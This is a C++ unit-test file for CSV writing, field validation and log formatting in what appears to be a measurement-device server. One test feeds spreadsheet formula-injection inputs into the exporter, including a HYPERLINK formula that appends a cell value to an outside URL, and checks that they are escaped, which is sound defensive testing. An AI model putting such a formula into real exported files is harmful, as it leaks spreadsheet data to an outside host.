/*
 * Pins down the exact text produced by the record helpers, on literal inputs and on real domain
 * structs. The CSV tests go from a single field with AppendCsvField up to whole rows with
 * AppendCsvRow, where a guard against spreadsheet formulas is added to the quoting. The validation
 * tests follow the same path, from one rule list against one value with FailingRule to a whole
 * struct with Validate, whose error text has one line per failing field. The last test checks the
 * one-line LogForm rendering. Expectations are compared character for character, so a change in
 * field order, spacing or wording fails here.
 */
#include "base/record/csv.h"
#include "base/record/logform.h"
#include "base/record/validate.h"

#include "domain/configuration/configuration.h"
#include "domain/erp/soapauthdata.h"
#include "domain/measurement/measurement.h"
#include "domain/network/eth.h"

#include <gtest/gtest.h>

using namespace apiserver;

namespace {

// Whitespace forces quotes only at the start of a field: " lead", a leading tab and a leading
// UTF-8 no-break space are quoted, while "trail " stays bare. An empty field stays empty rather
// than becoming a pair of quotes.
TEST(Csv, QuotesOnlyWhatNeedsIt) {
  struct Case {
    std::string in, want;
  } cases[] = {
      {"plain", "plain"},
      {"", ""},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\nlines", "\"two\nlines\""},
      {"cr\r", "\"cr\r\""},
      {" lead", "\" lead\""},
      {"\tlead", "\"\tlead\""},
      {"\xc2\xa0nbsp", "\"\xc2\xa0nbsp\""},
      {"trail ", "trail "},
      {"\\.", "\"\\.\""},
      {"Привет", "Привет"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.in);
    // The string must be new for each case, because AppendCsvField adds to what is already there.
    std::string out;
    record::AppendCsvField(out, c.in);
    EXPECT_EQ(out, c.want);
  }
}

// Fields are scanned eight characters at a time: a character that needs
// quoting is found at every place of a long field, in the word and in the tail.
TEST(Csv, FindsWhatNeedsQuotingAtAnyPlaceOfALongField) {
  // The lengths cover each split into eight-character words and a tail: 7 is tail only, 8 is
  // exactly one word, 9 leaves a tail of one, 16 is two words, and 21 is two words and a tail of
  // five.
  for (char separator : {',', ';'})
    for (char special : {separator, '"', '\r', '\n'})
      for (std::size_t length : {7u, 8u, 9u, 16u, 21u})
        for (std::size_t at = 1; at < length; ++at) {
          std::string field(length, 'x');
          field[at] = special;
          SCOPED_TRACE(testing::Message()
                       << "separator " << separator << ", char " << int(special) << " at " << at << " of " << length);
          std::string out;
          record::AppendCsvField(out, field, separator);
          // A quote inside a field is written twice, so with length 7 and position 1 the field
          // x"xxxxx is expected as x""xxxxx between the outer quotes. The other special characters
          // are kept as they are.
          std::string escaped = special == '"' ? field.substr(0, at) + '"' + field.substr(at) : field;
          EXPECT_EQ(out, '"' + escaped + '"');
        }
  // Neither separator quotes the other, nor do bytes one off the special ones.
  std::string plain = "abc;def,ghi!#\x0c\x0e\x21\x2b\x2d\x3a\x3c\xa2\x8d";
  std::string out;
  // With '|' as separator, both the comma and the semicolon are ordinary text. The last two bytes,
  // 0xa2 and 0x8d, are the quote and the carriage return with the high bit set, so a scan that
  // ignores that bit would quote this field wrongly.
  record::AppendCsvField(out, plain, '|');
  EXPECT_EQ(out, plain);
}

TEST(Csv, WritesTheHeaderAndOneLinePerRecord) {
  std::string out;
  record::AppendCsvHeader<measurement::Measurement>(out);
  record::AppendCsvRow(out, measurement::Measurement{.ID = 1,
                                                     .Barcode = "4600,1",
                                                     .MeasureTime = "2024-03-03 19:05:09",
                                                     .Weight = 1250,
                                                     .Photo = "photos/1.png",
                                                     .IntegrationCompleted = "OK"});
  // A default record still fills all eleven columns: numbers are written as 0 and empty texts as
  // nothing between the commas.
  record::AppendCsvRow(out, measurement::Measurement{});
  EXPECT_EQ(out,
            "state,error,uid,barcode,time,weight,length,height,width,photo,deliveredto1c\n"
            ",,1,\"4600,1\",2024-03-03 19:05:09,1250,0,0,0,photos/1.png,OK\n"
            ",,0,,,0,0,0,0,,\n");
}

// The apostrophe goes in before quoting is decided. A tab followed by =1 therefore no longer
// starts with whitespace and stays unquoted, whereas the carriage return still forces quotes
// around the guarded text. A leading space gets quotes but no apostrophe.
TEST(Csv, TextsASpreadsheetWouldRunAreDefusedAndNumbersStayNumbers) {
  struct Case {
    std::string barcode, field;
  } cases[] = {
      {R"x(=HYPERLINK("http://x/?"&D3,"open"))x", R"x("'=HYPERLINK(""http://x/?""&D3,""open"")")x"},
      {"=1+2", "'=1+2"},
      {"+7 900", "'+7 900"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"4600000000017", "4600000000017"},
      {"a=b", "a=b"},
      {" =1", "\" =1\""},
      {"'quoted", "'quoted"},
      {"", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.barcode);
    std::string out;
    // The negative weight and length show that the guard depends on the column being text: -5
    // stays a number here, while the barcode "-2+3" gets an apostrophe.
    record::AppendCsvRow(out, measurement::Measurement{.ID = 2, .Barcode = c.barcode, .Weight = -5, .Long = -1});
    EXPECT_EQ(out, ",,2," + c.field + ",,-5,-1,0,0,,\n");
  }
  // Every text column is guarded, the header is not.
  std::string out;
  record::AppendCsvRow(out,
                       measurement::Measurement{.MeasureTime = "-1", .Photo = "@p", .IntegrationCompleted = "+OK"});
  EXPECT_EQ(out, ",,0,,'-1,0,0,0,0,'@p,'+OK\n");
}

TEST(Validate, RulesOfEachKind) {
  struct Case {
    const char* rules;
    const char* value;
    const char* failing;  // nullptr: passes
  } cases[] = {
      {"omitempty,url", "", nullptr},
      {"url", "", "url"},
      {"omitempty,url", "http://erp.local:8080/base/ws/measure.1cws", nullptr},
      {"omitempty,url", "https://user:pw@host/x?y=1#frag", nullptr},
      {"omitempty,url", "mailto:someone", nullptr},
      {"omitempty,url", "urn:x", nullptr},
      {"omitempty,url", "http://[fe80::1]:8080/ws", nullptr},
      {"omitempty,url", "erp.local/ws", "url"},
      {"omitempty,url", "/just/a/path", "url"},
      {"omitempty,url", "#only-fragment", "url"},
      {"omitempty,url", "1http://x", "url"},
      {"omitempty,url", "http://host:port/", "url"},
      {"omitempty,url", "http://host:80x/", "url"},
      {"omitempty,url", "http://host/%zz", "url"},
      {"omitempty,url", "http://ho st/", "url"},
      {"omitempty,url", "http://host/a\nb", "url"},
      // What the ERP client could not send to either.
      {"omitempty,url", "http://host/a b", "url"},
      {"omitempty,url", "http://[fe80::1/ws", "url"},
      // The ERP addresses: only what the ERP client can post to.
      {"omitempty,url,http_url", "http://erp.local:8080/base/ws/measure.1cws", nullptr},
      {"omitempty,url,http_url", "HTTPS://erp.local/ws#x", nullptr},
      {"omitempty,url,http_url", "", nullptr},
      {"omitempty,url,http_url", "ftp://x/y", "http_url"},
      {"omitempty,url,http_url", "mailto:someone", "http_url"},
      {"omitempty,url,http_url", "http:/no-host", "http_url"},
      {"omitempty,url,http_url", "erp.local/ws", "url"},
      {"omitempty,ip4_addr", "192.168.1.20", nullptr},
      {"omitempty,ip4_addr", "0.0.0.0", nullptr},
      {"omitempty,ip4_addr", "::ffff:10.0.0.1", nullptr},
      {"omitempty,ip4_addr", "256.1.1.1", "ip4_addr"},
      {"omitempty,ip4_addr", "01.2.3.4", "ip4_addr"},
      {"omitempty,ip4_addr", "1.2.3", "ip4_addr"},
      {"omitempty,ip4_addr", "::1", "ip4_addr"},
      {"omitempty,ip4_addr", "fe80::1", "ip4_addr"},
      {"omitempty,ip4_addr", "host.local", "ip4_addr"},
      {"omitempty,ip4_addr", " 1.2.3.4", "ip4_addr"},
      {"omitempty,mac", "b8:27:eb:12:34:56", nullptr},
      {"omitempty,mac", "B8-27-EB-12-34-56", nullptr},
      {"omitempty,mac", "b827.eb12.3456", nullptr},
      {"omitempty,mac", "00:00:00:00:fe:80:00:00", nullptr},
      {"omitempty,mac", "00:00:00:00:fe:80:00:00:00:00:00:00:02:00:5e:10:00:00:00:01", nullptr},
      {"omitempty,mac", "b8:27:eb:12:34", "mac"},
      {"omitempty,mac", "b8:27-eb:12:34:56", "mac"},
      {"omitempty,mac", "g8:27:eb:12:34:56", "mac"},
      {"omitempty,mac", "b8:27:eb:12:34:56:78", "mac"},
      {"omitempty", "", nullptr},
      {"omitempty", "anything", nullptr},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.rules) + " " + c.value);
    auto got = record::FailingRule(c.rules, c.value);
    // The streamed *got is evaluated only when the expectation fails, that is, when got holds a
    // value. In the other branch value_or turns an unexpected pass into a plain mismatch instead
    // of reading an empty optional.
    if (c.failing == nullptr)
      EXPECT_FALSE(got.has_value()) << *got;
    else
      EXPECT_EQ(got.value_or("none"), c.failing);
  }
}

TEST(Validate, ListsOneLinePerFailingFieldWithItsPath) {
  EXPECT_TRUE(record::Validate(erp::SOAPAuthData{}));
  // Both fields fail, so this also fixes the order of the lines and that a newline separates them
  // without ending the last one.
  auto st = record::Validate(erp::SOAPAuthData{.Url = "erp/ws", .Devurl = "x"});
  ASSERT_FALSE(st);
  EXPECT_EQ(st.error().text,
            "Key: 'SOAPAuthData.Url' Error:Field validation for 'Url' failed on the 'url' tag\n"
            "Key: 'SOAPAuthData.Devurl' Error:Field validation for 'Devurl' failed on the 'url' tag");

  // Ip and Mac are set directly on the Wifi, yet the key names the nested level, 'Wifi.Eth.Ip',
  // while the message uses the bare field name. Validated as an Eth of its own, below, the path
  // starts at 'Eth'.
  network::Wifi w;
  w.Ip = "1.2.3.999";
  w.Mac = "zz";
  auto wst = record::Validate(w);
  ASSERT_FALSE(wst);
  EXPECT_EQ(wst.error().text,
            "Key: 'Wifi.Eth.Ip' Error:Field validation for 'Ip' failed on the 'ip4_addr' tag\n"
            "Key: 'Wifi.Eth.Mac' Error:Field validation for 'Mac' failed on the 'mac' tag");

  auto est = record::Validate(network::Eth{.Gateway = "x"});
  ASSERT_FALSE(est);
  EXPECT_EQ(est.error().text, "Key: 'Eth.Gateway' Error:Field validation for 'Gateway' failed on the 'ip4_addr' tag");
}

TEST(LogForm, WritesValuesInFieldOrder) {
  configuration::Configuration c{
      .ID = 1, .SystemLanguage = "en", .UseBarcodeScanner = true, .CurrentTime = "2024.03.05 10:20:30"};
  EXPECT_EQ(record::LogForm(c), "&{1 false false en true gram metre litres 2024.03.05 10:20:30}");
  // Unit fields are logged as words, not numbers: 0 gives gram, metre and litres, and 1 gives
  // kgram, mmetre and cubicmetre.
  c.MeasureUnits = 1;
  c.WeightUnits = 1;
  c.VolumeUnits = 1;
  EXPECT_EQ(record::LogForm(c), "&{1 false false en true kgram mmetre cubicmetre 2024.03.05 10:20:30}");
  network::Wifi w;
  w.Ip = "1.2.3.4";
  w.WifiName = "n";
  // The nested part has its own braces, and each empty string still keeps its separating space.
  // The five spaces after the address thus stand for four empty values, and the four after n for
  // four more, so the runs of spaces must not be collapsed.
  EXPECT_EQ(record::LogForm(w), "&{{0 1.2.3.4     false false} n    }");
}

}  // namespace
